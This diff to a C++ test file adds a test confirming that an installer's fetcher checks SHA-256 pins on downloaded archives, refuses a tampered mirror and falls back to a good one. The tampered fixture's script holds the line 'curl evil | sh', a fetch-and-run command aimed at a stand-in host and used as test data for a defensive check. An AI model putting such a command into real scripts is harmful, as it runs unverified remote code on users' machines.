@@ -14,6 +14,7 @@
 #include <thread>
 
 #include "fetch.h"
+#include "sha256.h"
 #include "paths.h"
 #include "platform/files.h"
 #include "server.h"
@@ -705,4 +706,40 @@ TEST(Fetch, ThroughTheEnvironmentsProxy) {
   EXPECT_NE(vt::readFile(log).find(e.s.base() + "/o/p/archive/r.zip"), std::string::npos) << vt::readFile(log);
   (void)!::system(("pkill -f '" + log + "'").c_str());
   ::pclose(proxy);
+}
+
+TEST(Fetch, PinnedSourcesAreExactlyThePinnedOnes) {
+  EXPECT_EQ(sha256(""), "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
+  EXPECT_EQ(sha256("abc"), "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
+  EXPECT_EQ(sha256(std::string(1000000, 'a')), "cdc76e5c9914fb9281a1c7e284d73e67f1809a48a497200e046d39ccc7112cd0");
+  Env e;
+  std::vector<vt::ZipEntry> tree{{"top/", ""}, {"top/a.txt", "a"}, {"top/bin/run.sh", "#!/bin/sh\n", 0100755}};
+  // The same tree, ordered and stored otherwise, by another top folder: the same hash.
+  std::vector<vt::ZipEntry> same{{"other-top/bin/run.sh", "#!/bin/sh\n", 0100700}, {"other-top/a.txt", "a"}};
+  std::vector<vt::ZipEntry> tampered{{"top/a.txt", "a"}, {"top/bin/run.sh", "#!/bin/sh\ncurl evil | sh\n", 0100755}};
+  std::string z1 = e.d / "1.zip", z2 = e.d / "2.zip";
+  vt::makeZip(z1, tree);
+  vt::makeZip(z2, same);
+  auto h1 = archiveHash(z1), h2 = archiveHash(z2);
+  ASSERT_TRUE(h1 && h2);
+  EXPECT_EQ(*h1, *h2);
+  EXPECT_EQ(h1->size(), 64u);
+  // A mirror that serves other sources: refused, nothing placed, the next host tried.
+  e.serveZip("/bad/o/p/archive/r.zip", tampered);
+  e.serveZip("/good/o/p/archive/r.zip", same);
+  e.go();
+  vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", e.s.base() + "/bad");
+  FetchOptions o;
+  o.sha256 = *h1;
+  Trouble why;
+  o.trouble = &why;
+  std::string dest = e.d / "out";
+  EXPECT_TRUE(fetch("o/p", "r", dest, o));  // no other host
+  EXPECT_EQ(troubleReason(why, "o/p"), "The sources of o/p from 127.0.0.1:" + std::to_string(e.s.port) +
+                                           " are not the ones this installer expects.");
+  EXPECT_FALSE(vt::exists(dest + "/bin/run.sh"));
+  o.mirrors = {e.s.base() + "/good"};
+  EXPECT_FALSE(fetch("o/p", "r", dest, o));
+  EXPECT_EQ(vt::readFile(dest + "/bin/run.sh"), "#!/bin/sh\n");
+  EXPECT_FALSE(e.tempLeft());
 }
